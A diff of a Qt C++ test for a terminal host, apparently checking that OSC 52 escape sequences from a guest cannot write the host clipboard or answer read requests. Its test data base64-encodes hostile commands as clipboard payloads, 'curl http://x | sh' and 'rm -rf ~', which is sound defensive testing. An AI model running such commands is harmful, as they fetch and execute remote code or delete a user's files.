@@ -76,7 +76,8 @@ private slots:
     void typedBytesDecodeWithReplacement();
     void linksOpenOnlyForWebAddresses_data();
     void linksOpenOnlyForWebAddresses();
-    void clipboardWritesMustBeText();
+    void guestNeverWritesTheClipboard_data();
+    void guestNeverWritesTheClipboard();
     void resizeWithoutActionIsDropped();
 };
 
@@ -304,27 +305,43 @@ void TestTerminalHost::linksOpenOnlyForWebAddresses()
         QCOMPARE(urls.first(), QUrl(link));
 }
 
-void TestTerminalHost::clipboardWritesMustBeText()
+void TestTerminalHost::guestNeverWritesTheClipboard_data()
 {
-    OstrelTerminalView::Coordinator coordinator({}, {}, {});
-    TerminalView view;
+    QTest::addColumn<QString>("sequence");
+    const auto write = [](const QByteArray& text, const QString& end) -> QString {
+        return u"\x1b]52;c;" + QString::fromLatin1(text.toBase64()) + end;
+    };
+    QTest::newRow("a command, bell-terminated") << write("curl http://x | sh\n", u"\x07"_qs);
+    QTest::newRow("a command, string terminator") << write("rm -rf ~", u"\x1b\\"_qs);
+    QTest::newRow("primary selection")
+        << QString(u"\x1b]52;p;"_qs + QString::fromLatin1(QByteArray("touch /tmp/x").toBase64()) +
+                   u"\x07"_qs);
+    QTest::newRow("not text") << write("\xff\xfe", u"\x07"_qs);
+    QTest::newRow("a read request") << u"\x1b]52;c;?\x07"_qs;
+}
+
+void TestTerminalHost::guestNeverWritesTheClipboard()
+{
+    QFETCH(QString, sequence);
     QClipboard* clipboard = QGuiApplication::clipboard();
     clipboard->setText(QStringLiteral("kept"));
-    coordinator.clipboardCopy(view, QByteArray("\xff\xfe not text"));
-    QCOMPARE(clipboard->text(), u"kept"_qs);
-    coordinator.clipboardCopy(view, QByteArray("n\xc3\xa9w"));
-    QCOMPARE(clipboard->text(), u"néw"_qs);
 
-    // Through the stream: a write sets it, a read request answers nothing.
+    // Straight to the delegate, and through a console's stream.
+    OstrelTerminalView::Coordinator coordinator({}, {}, {});
+    TerminalView view;
+    coordinator.clipboardCopy(view, QByteArray("from far"));
+    QCOMPARE(clipboard->text(), u"kept"_qs);
+
     OstrelTerminalHost host;
     Placement placement;
     auto page = makePage();
     placement.place(host, page.get());
-    placement.feed(u"\x1b]52;c;" + QString::fromLatin1(QByteArray("from far").toBase64()) +
-                   u"\x07");
-    QCOMPARE(clipboard->text(), u"from far"_qs);
-    placement.feed(QStringLiteral("\x1b]52;c;?\x07"));
+    placement.feed(u"before"_qs + sequence + u"after"_qs);
+    QCOMPARE(clipboard->text(), u"kept"_qs);
+    // Nothing is answered, and the text around the sequence still shows.
     QVERIFY(placement.input.isEmpty());
+    QVERIFY2(host.view()->lineText(0).startsWith(u"beforeafter"_qs),
+             qPrintable(host.view()->lineText(0)));
 }
 
 void TestTerminalHost::resizeWithoutActionIsDropped()
